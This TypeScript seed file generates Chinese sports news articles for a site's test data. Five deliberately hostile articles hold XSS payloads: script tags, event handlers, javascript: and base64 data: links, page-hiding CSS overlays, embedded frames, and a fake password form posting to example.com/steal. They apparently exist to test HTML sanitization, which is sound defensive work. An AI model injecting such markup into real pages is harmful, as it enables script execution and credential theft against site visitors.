// The news area's seed as plain data: the seed writes the articles and the picture script draws their covers,
// score graphics and banners from the same match stories, so a cover shows the match its article is about.
import { seedRandom, type SeedRandom } from './random'
import { seedTeams, type SeedTeam } from './live-data'

/** One match that several articles write about; cover and score graphic `/static/seed/news/<kind>/<n>.png`. */
export interface NewsStory {
  /**
   * Position in storyRows, counted from 1. It selects the picture files, so moving a row changes
   * which pictures a story uses.
   */
  n: number
  league: string
  basketball: boolean
  home: SeedTeam
  away: SeedTeam
  homeScore: number
  awayScore: number
}

/**
 * One article before it is written to the database. Times are relative, so the seed can place the
 * whole list around any base time.
 */
export interface SeedArticle {
  Information_Id: number
  Info_Type_Id: number
  title: string
  /** Story number of the cover. */
  cover: number
  /** null: a flash item without a body. */
  content: string | null
  /** Minutes before the seed's base time; the list's order. */
  minutesAgo: number
  /** How `Operate_Time` is written: plain, with milliseconds, or left out. */
  time: 'plain' | 'ms' | 'none'
}

export interface NewsBanner {
  n: number
  title: string
  subtitle: string
  colors: readonly [string, string]
}

/**
 * These numbers are stored as Info_Type_Id and also shift the choice of story in build(), so
 * changing one reassigns stories too.
 */
export const NEWS_TYPES = { headline: 1, football: 2, basketball: 3, general: 4 } as const
export const FIRST_ARTICLE_ID = 5001

export const newsBanners: readonly NewsBanner[] = [
  { n: 1, title: '欧冠淘汰赛前瞻', subtitle: '八强对阵 · 战术全解析', colors: ['#14245C', '#3B6FE0'] },
  { n: 2, title: '篮球周报', subtitle: 'NBA 与 CBA 本周数据榜单出炉', colors: ['#4B1E7A', '#E8912A'] },
  { n: 3, title: '英超争冠形势', subtitle: '积分榜前四只差三分 谁能笑到最后', colors: ['#0D4A2E', '#2FB36F'] },
  { n: 4, title: '中超新赛季', subtitle: '各队引援盘点与阵容评级', colors: ['#8A0F16', '#F0432C'] },
]

/**
 * Runs while the module loads, so a story naming a team that is not seeded stops the load with an
 * error instead of leaving a gap.
 */
const byName = (name: string): SeedTeam => {
  const team = seedTeams.find((t) => t.name === name)
  if (!team) throw new Error(`no seeded team ${name}`)
  return team
}

/**
 * Each row is league, home team, away team, home score, away score. Team names must match the
 * seeded ones exactly.
 */
const storyRows: Array<[string, string, string, number, number]> = [
  ['英超', '曼城', '阿森纳', 2, 1], ['英超', '利物浦', '切尔西', 3, 3], ['英超', '曼联', '热刺', 1, 0],
  ['英超', '纽卡斯尔', '阿斯顿维拉', 2, 2], ['西甲', '皇家马德里', '巴塞罗那', 3, 2], ['西甲', '马德里竞技', '塞维利亚', 1, 0],
  ['意甲', '国际米兰', 'AC米兰', 2, 0], ['意甲', '尤文图斯', '那不勒斯', 1, 1], ['德甲', '拜仁慕尼黑', '多特蒙德', 4, 2],
  ['德甲', '勒沃库森', '莱比锡', 2, 1], ['法甲', '巴黎圣日耳曼', '马赛', 3, 0], ['中超', '上海海港', '山东泰山', 2, 1],
  ['中超', '北京国安', '成都蓉城', 0, 0], ['欧冠', '皇家马德里', '曼城', 1, 1], ['欧冠', '拜仁慕尼黑', '巴黎圣日耳曼', 2, 1],
  ['欧冠', '国际米兰', '利物浦', 0, 1],
  ['NBA', '湖人', '勇士', 118, 112], ['NBA', '凯尔特人', '雄鹿', 104, 99], ['NBA', '掘金', '太阳', 121, 125],
  ['NBA', '独行侠', '76人', 110, 108], ['CBA', '广东宏远', '辽宁本钢', 96, 101], ['CBA', '浙江广厦', '北京首钢', 108, 93],
  ['CBA', '上海久事', '新疆广汇', 88, 90], ['NBA', '勇士', '凯尔特人', 115, 109],
]

/**
 * A story is basketball only when its league is NBA or CBA; any other league name is treated as
 * football in the titles, tables and pictures.
 */
export const newsStories: readonly NewsStory[] = storyRows.map(([league, home, away, homeScore, awayScore], i) => ({
  n: i + 1, league, basketball: league === 'NBA' || league === 'CBA', home: byName(home), away: byName(away), homeScore, awayScore,
}))

/**
 * The filtered lists keep each story's original n, so covers and score graphics still match.
 */
const football = newsStories.filter((s) => !s.basketball)
const basketball = newsStories.filter((s) => s.basketball)

type Title = (s: NewsStory) => string

/**
 * A draw goes to the home side. loser() uses the same comparison, so the two never name the same
 * side: at 0-0 the home team is returned here and the away team there.
 */
const winner = (s: NewsStory) => (s.homeScore >= s.awayScore ? s.home.name : s.away.name)
const loser = (s: NewsStory) => (s.homeScore >= s.awayScore ? s.away.name : s.home.name)
const score = (s: NewsStory) => `${s.homeScore}-${s.awayScore}`

/**
 * build() takes titles in turn by index modulo the list length, so with six entries round 7 uses
 * the second. Adding one changes the titles of later rounds.
 */
const headlineTitles: Title[] = [
  (s) => `${s.league}焦点战：${s.home.name}${score(s)}${s.away.name}，积分榜形势生变`,
  (s) => `${winner(s)}力克${loser(s)}，主教练赛后：球队还有很大提升空间`,
  (s) => `一场比赛看懂${s.home.name}的新打法：高位逼抢与快速转换`,
  (s) => `${s.league}第十四轮综述：${s.home.name}与${s.away.name}战成${score(s)}`,
  (s) => `${s.away.name}客场之旅收获几何？数据告诉你答案`,
  (s) => `赛后评分出炉：${winner(s)}队长全场最佳`,
]
const footballTitles: Title[] = [
  (s) => `${s.league}：${s.home.name}主场${score(s)}${s.away.name}，新援首秀破门`,
  (s) => `战术板｜${s.home.name}如何限制${s.away.name}的边路进攻`,
  (s) => `${s.away.name}门将连续扑救，球队仍以${score(s)}收场`,
  (s) => `伤病名单更新：${s.home.name}两名主力将缺席下一轮`,
  (s) => `${s.league}积分榜：${winner(s)}升至前四，${loser(s)}排名下滑`,
  (s) => `定位球成胜负手，${winner(s)}本赛季已靠角球打进九球`,
]
const basketballTitles: Title[] = [
  (s) => `${s.league}：${s.home.name}${score(s)}${s.away.name}，末节逆转上演`,
  (s) => `${winner(s)}三分球命中率创赛季新高，轻取${loser(s)}`,
  (s) => `篮板球决定比赛走势：${s.home.name}内线优势明显`,
  (s) => `${s.league}常规赛观察：${s.away.name}替补席贡献四十分`,
  (s) => `加时鏖战！${winner(s)}在最后十秒完成绝杀`,
  (s) => `${s.home.name}主场连胜终结，教练组赛后复盘防守问题`,
]
const generalTitles: Title[] = [
  (s) => `新赛季赛程公布：${s.league}揭幕战${s.home.name}对阵${s.away.name}`,
  (s) => `青训观察｜${s.home.name}梯队本赛季输送五名球员`,
  (s) => `${s.home.name}主场改造完成，可容纳观众增加八千人`,
  (s) => `裁判报告：${s.league}本轮判罚争议汇总`,
  (s) => `冬季转会窗前瞻：${s.away.name}计划补强中场`,
  (s) => `球迷之声｜${s.home.name}与${s.away.name}的恩怨往事`,
]

const leads = [
  '本场比赛开始前，双方的状态都备受关注。',
  '比赛在一片欢呼声中开场，主队很快掌握了场上主动。',
  '这是两队本赛季的第二次交手，上一次交锋同样难分难解。',
  '赛前的新闻发布会上，两队主教练都表达了取胜的决心。',
]
/**
 * Used for football bodies only; basketballMiddles takes its place for basketball stories.
 */
const middles = [
  '上半场双方都相对谨慎，中场的争夺十分激烈，几次有威胁的进攻都被对方后卫化解。',
  '易边再战，客队加强了边路的冲击，主队则通过快速反击寻找机会。',
  '比赛的转折点出现在第六十分钟，一次漂亮的配合撕开了对手的防线。',
  '替补登场的年轻球员表现抢眼，为球队注入了新的活力。',
  '从数据来看，主队在控球率和射门次数上均占据上风，但转化率仍有待提高。',
  '防守端的专注是本场胜利的基础，全队的跑动距离超过了一百一十公里。',
  '教练组在中场休息时做出的调整收到了效果，下半场球队的压迫明显更有层次。',
  '看台上的球迷始终为球队加油，主场氛围成为球员们最好的动力。',
]
const basketballMiddles = [
  '首节双方比分交替上升，外线手感火热的后卫连续命中三分。',
  '第二节替补阵容登场后，防守强度明显提高，一波十比零的攻击波拉开了分差。',
  '第三节客队调整了挡拆防守，主队的进攻一度陷入停滞。',
  '末节最后两分钟，双方比分紧咬，每一次回合都牵动人心。',
  '篮板球的争夺是本场比赛的关键，主队共抢下十四个前场篮板。',
  '球队的快攻得分达到二十二分，转换进攻效率全联盟领先。',
]
const quotes = [
  '我们踢出了自己的风格，球员们的表现值得称赞。',
  '比赛还没有结束，下一场我们会准备得更充分。',
  '球迷的支持让我们在困难的时候坚持了下来。',
  '细节决定成败，我们必须在训练中解决这些问题。',
]
const closings = [
  '下一轮比赛，两队将分别迎来新的挑战，本站将持续关注。',
  '更多赛事资讯，敬请关注本站后续报道。',
  '本轮战罢，积分榜前列的争夺愈发激烈。',
]

/**
 * Replaces angle brackets only. Ampersands stay as they are, so entities already in the text are
 * not escaped twice.
 */
function escapeTags(html: string): string {
  return html.replace(/</g, '&lt;').replace(/>/g, '&gt;')
}

/**
 * Draws the figures at random, within ranges that lean slightly towards the home team. They are
 * not derived from the story's score.
 */
function statsTable(s: NewsStory, r: SeedRandom): string {
  const rows = s.basketball
    ? [['投篮命中率', `${r.int(40, 52)}%`, `${r.int(38, 50)}%`], ['三分命中', String(r.int(9, 18)), String(r.int(8, 17))], ['篮板', String(r.int(38, 52)), String(r.int(36, 50))], ['助攻', String(r.int(20, 31)), String(r.int(18, 29))]]
    : [['控球率', `${r.int(42, 62)}%`, ''], ['射门', String(r.int(8, 20)), String(r.int(5, 16))], ['射正', String(r.int(3, 9)), String(r.int(2, 7))], ['角球', String(r.int(2, 10)), String(r.int(1, 8))]]
  // The two possession shares must add up to 100, so the away share is worked out from the home
  // one. parseInt drops the percent sign: 57% gives 43%.
  if (!s.basketball) rows[0]![2] = `${100 - Number.parseInt(rows[0]![1]!, 10)}%`
  // The label goes in the middle column, between the home and away values, to match the header
  // row.
  const body = rows.map(([label, a, b]) => `<tr><td>${a}</td><th>${label}</th><td>${b}</td></tr>`).join('')
  return `<table><thead><tr><th>${s.home.name}</th><th>技术统计</th><th>${s.away.name}</th></tr></thead><tbody>${body}</tbody></table>`
}

/** A body like an editor's: headings, paragraphs, our pictures, a list, a table and a quote. */
function articleBody(s: NewsStory, r: SeedRandom): string {
  const pool = s.basketball ? basketballMiddles : middles
  // The first paragraph is a lead and the others come from the sport's pool. Picks are
  // independent, so a sentence can occur twice in one body.
  const paragraphs = Array.from({ length: r.int(3, 8) }, (_, i) => (i === 0 ? r.pick(leads) : r.pick(pool)))
  // All three pictures are built and then cut to between one and three. The score graphic comes
  // first, so pictures[0] exists in every body.
  const pictures = [
    `<p style="text-align:center"><img src="/static/seed/news/score/${s.n}.png" alt="${s.home.name} ${score(s)} ${s.away.name}" width="640" height="360"></p>`,
    `<figure><img src="/static/seed/news/${s.basketball ? 'court' : 'pitch'}.png" alt="阵型示意图" width="640" height="400"><figcaption>${s.home.name}本场的${s.basketball ? '首发轮换' : '首发阵型'}示意</figcaption></figure>`,
    `<p style="text-align:center"><img src="/static/seed/team/${s.home.n}.png" alt="${s.home.name}" width="96" height="96"> <img src="/static/seed/team/${s.away.n}.png" alt="${s.away.name}" width="96" height="96"></p>`,
  ].slice(0, r.int(1, 3))
  const center = r.chance(0.5) ? ' style="text-align:center"' : ''
  // There are at least three paragraphs, so the lead and the two after the first picture are
  // present in every article. Any further ones go near the end. The random picks run in list
  // order, so moving a part that draws changes the later draws.
  const parts = [
    `<h2${center}>${s.league}｜${s.home.name} ${score(s)} ${s.away.name}</h2>`,
    `<p>${paragraphs[0]}</p>`,
    pictures[0],
    ...paragraphs.slice(1, 3).map((p) => `<p>${p}</p>`),
    `<h3>本场看点</h3>`,
    `<ul><li>${winner(s)}取得关键胜利，排名上升</li><li>${s.home.name}主场${s.basketball ? '命中率' : '控球'}占优</li><li>${s.away.name}下一轮将${r.pick(['坐镇主场', '移师客场'])}作战</li></ul>`,
    ...pictures.slice(1),
    `<h3>技术统计</h3>`,
    statsTable(s, r),
    `<blockquote>“${r.pick(quotes)}”——${winner(s)}主教练</blockquote>`,
    `<section><h3>赛后要点</h3><ol><li>${s.home.name}本场的${s.basketball ? '外线投射' : '边路进攻'}贡献最大</li>`
      + `<li>${s.away.name}的${s.basketball ? '篮板保护' : '定位球防守'}仍需加强</li><li>两队将在下一轮${s.basketball ? '背靠背' : '轮换'}作战</li></ol></section>`,
    `<div>${s.league}第${s.n % 30 + 1}轮战罢，${winner(s)}在积分榜上的排名有所上升。</div>`,
    ...paragraphs.slice(3).map((p) => `<p>${p}</p>`),
    `<p><strong>${r.pick(closings)}</strong></p>`,
  ]
  return parts.join('')
}

const ordinary = (text: string) => `<p>${text}</p>`

/**
 * Five articles of 综合 that read like ordinary ones but carry the markup a hostile editor could send. The
 * readable text is kept in each, so a page that drops the attacks still shows an article.
 */
function hostileArticles(story: NewsStory): Array<Pick<SeedArticle, 'title' | 'content'>> {
  const home = story.home.name
  const away = story.away.name
  // The story only supplies the two team names; id, type, cover and time are added by build(). The
  // first four bodies contain real tags, while the fifth has its angle brackets escaped, so its
  // tags appear only if the body is decoded.
  return [
    {
      title: `${home}公布新赛季主场球衣，球迷反响热烈`,
      content: `<h2>新球衣亮相</h2>${ordinary(`${home}今日正式发布新赛季主场球衣，设计延续了俱乐部的传统配色。`)}`
        + '<script>window.__hostile = "script"; alert("script")</script>'
        + '<img src="x" onerror="window.__hostile = \'onerror\'; alert(\'onerror\')" alt="球衣">'
        + '<svg onload="window.__hostile = \'svg\'; alert(\'svg\')"><circle cx="10" cy="10" r="10"></circle></svg>'
        + ordinary('新球衣将于下周在官方商店和各大门店同步发售。'),
    },
    {
      title: `${away}官方：与赞助商续约五年`,
      content: `<h2>续约详情</h2>${ordinary(`${away}宣布与主赞助商完成续约，合同将持续到2031年。`)}`
        + '<p>详情请见<a href="javascript:window.__hostile=\'javascript\';alert(1)">俱乐部公告</a>、'
        + '<a href="  JaVaScRiPt:alert(\'mixed\')">合作说明</a>、<a href="vbscript:msgbox(1)">旧版页面</a>和'
        + '<a href="data:text/html;base64,PHNjcmlwdD5hbGVydCgxKTwvc2NyaXB0Pg==">附件</a>。</p>'
        + '<p>更多内容可访问<a href="https://example.com/club/news" title="俱乐部官网">俱乐部官网</a>。</p>'
        + ordinary('俱乐部表示，新的合作将帮助球队在青训和社区项目上投入更多。'),
    },
    {
      title: `${home}训练基地开放日，上千名球迷到场`,
      content: '<style>body { display: none !important } .qv-page { background: #00ff00 !important } * { color: transparent }</style>'
        + `<h2>开放日现场</h2>${ordinary(`${home}训练基地迎来一年一度的开放日，球员们与球迷近距离互动。`)}`
        + '<div style="position:fixed;top:0;left:0;width:100%;height:100%;z-index:99999;background:rgba(0,0,0,0.95)">请先登录查看全文</div>'
        + '<section class="qv-page" id="app" onmouseover="window.__hostile = \'section\'" style="position:absolute;inset:0;z-index:99998">'
        + '<article style="display:none">签名区</article><pre style="width:9999px;background:url(https://example.com/t.png)" onclick="alert(1)">'
        + '<code><script>window.__hostile = "code"</script>09:00  入场</code></pre><p>H<sub onclick="alert(1)">2</sub>O 与 10<sup style="position:fixed">3</sup> 名球迷</p></section>'
        + '<p style="background:url(https://example.com/track.png);color:#c00">现场还设置了签名区和互动游戏。</p>'
        + '<p style="text-align:center;background-image:url(javascript:alert(1))">活动持续了整个下午。</p>'
        + ordinary('俱乐部计划每个赛季举办两次类似活动。'),
    },
    {
      title: `${away}推出会员新服务，线上购票更便捷`,
      content: `<h2>会员服务升级</h2>${ordinary(`${away}本周上线了全新的会员服务，季票持有者可以在线选座。`)}`
        + '<iframe src="https://example.com/embed" width="300" height="200"></iframe>'
        + '<object data="https://example.com/movie.swf" type="application/x-shockwave-flash"></object>'
        + '<embed src="https://example.com/movie.swf">'
        + '<form action="https://example.com/steal" method="post"><input name="password" type="password" placeholder="请输入密码"><button type="submit">立即验证</button></form>'
        + ordinary('新服务还支持电子票转赠，球迷可以把门票送给朋友。'),
    },
    {
      title: `赛季中期盘点：${home}与${away}谁更值得期待`,
      content: escapeTags(`<h2>中期盘点</h2><p>赛季过半，${home}与${away}都交出了不错的答卷。</p>`)
        + '&lt;script&gt;window.__hostile = "escaped"; alert("escaped")&lt;/script&gt;'
        + '&lt;img src="x" onerror="window.__hostile = \'escaped-img\'"&gt;'
        + '&lt;a href="javascript:alert(1)"&gt;查看完整榜单&lt;/a&gt;'
        + '&lt;style&gt;body { display: none }&lt;/style&gt;'
        + '&lt;div style="position:fixed;inset:0;z-index:99999;background:#000"&gt;遮罩&lt;/div&gt;'
        + '&lt;iframe src="https://example.com/embed"&gt;&lt;/iframe&gt;'
        + escapeTags('<p>下半程的赛程对两队来说都不轻松，每一分都弥足珍贵。</p>'),
    },
  ]
}

/**
 * Creates the articles in list order, with ids rising by one from FIRST_ARTICLE_ID. The helpers
 * share the generator, the running minutes and the last time per type, so the order of the calls
 * decides the result.
 */
function build(): { articles: SeedArticle[]; hostileIds: number[]; noTimeId: number; flashId: number } {
  // One generator serves titles' times, bodies and escaping alike. An extra draw anywhere changes
  // everything created after it.
  const r = seedRandom('news')
  const articles: SeedArticle[] = []
  let minutes = 12
  // Remembers the last minutesAgo used for each type, which is what a tie copies.
  const lastOfType = new Map<number, number>()
  const add = (type: number, story: NewsStory, title: string, content: string | null, time: SeedArticle['time']) => {
    // The counter moves on even when the article then takes an earlier time, so later articles are
    // still older. Within a type minutesAgo can repeat but does not go down.
    minutes += r.int(25, 300)
    // Now and then two articles of a type share their time, so paging must settle ties by id.
    const minutesAgo = lastOfType.has(type) && r.chance(0.15) ? lastOfType.get(type)! : minutes
    lastOfType.set(type, minutesAgo)
    articles.push({
      Information_Id: FIRST_ARTICLE_ID + articles.length, Info_Type_Id: type, title, cover: story.n, content, minutesAgo, time,
    })
    // Returned so that callers can note the id of a special article.
    return articles[articles.length - 1]!
  }
  const body = (s: NewsStory) => {
    const html = articleBody(s, r)
    // About a quarter of the bodies are stored with escaped tags, so both forms occur among the
    // ordinary articles.
    return r.chance(0.25) ? escapeTags(html) : html
  }
  const time = (): SeedArticle['time'] => (r.chance(0.3) ? 'ms' : 'plain')
  // Each row is type, stories, titles and number of articles. The counts add up to 106, which
  // takes the ids from 5001 to 5106.
  const plan: Array<[number, readonly NewsStory[], Title[], number]> = [
    [NEWS_TYPES.headline, newsStories, headlineTitles, 27],
    [NEWS_TYPES.football, football, footballTitles, 27],
    [NEWS_TYPES.basketball, basketball, basketballTitles, 26],
    [NEWS_TYPES.general, newsStories, generalTitles, 26],
  ]
  let noTimeId = 0
  let flashId = 0
  // The types take turns, so each type's list runs over the same days.
  for (let i = 0; i < 27; i++) {
    for (const [type, stories, titles, count] of plan) {
      // Types with 26 articles sit out the last round, when i is 26.
      if (i >= count) continue
      // Steps of 5 share no factor with the list lengths of 24, 16 and 8, so each story is used
      // once before any repeats. For football (2) in round 3, (15 + 2) % 16 is 1, the second
      // football story.
      const story = stories[(i * 5 + type) % stories.length]!
      const title = titles[i % titles.length]!(story)
      // Round 6 of the headlines yields the article without a time. It passes a fixed value, so
      // time() makes no draw here.
      if (type === NEWS_TYPES.headline && i === 6) {
        noTimeId = add(type, story, title, body(story), 'none').Information_Id
      } else if (type === NEWS_TYPES.football && i === 3) {
        // The flash item replaces the prepared title and has no body, so neither body() nor time()
        // draws for it.
        flashId = add(type, story, `快讯：${story.home.name}与${story.away.name}的比赛将推迟举行`, null, 'plain').Information_Id
      } else {
        // Arguments are evaluated first, so the body and time format are drawn before add() draws
        // the minutes.
        add(type, story, title, body(story), time())
      }
    }
  }
  // Runs after the main loop, so these five take the ids 5107 to 5111. All bodies name the teams
  // of the fifth story, while the covers come from every third story, starting with the first.
  const hostileIds = hostileArticles(newsStories[4]!).map(({ title, content }, k) =>
    add(NEWS_TYPES.general, newsStories[(k * 3) % newsStories.length]!, title, content, 'plain').Information_Id)
  return { articles, hostileIds, noTimeId, flashId }
}

/**
 * Built once when the module loads. The exports below all read this one result, so the special ids
 * refer to entries of seedArticles.
 */
const built = build()

/**
 * In order of id, which is not strictly order of time: an article that copies the last time of its
 * type can be newer than the one before it.
 */
export const seedArticles: readonly SeedArticle[] = built.articles
/** The articles whose bodies carry scripts, handlers, foreign schemes, styles and embedded frames. */
export const HOSTILE_ARTICLE_IDS: readonly number[] = built.hostileIds
/** The article sent without `Operate_Time`. */
export const NO_TIME_ARTICLE_ID = built.noTimeId
/** The flash item sent without `Information_Content`. */
export const FLASH_ARTICLE_ID = built.flashId
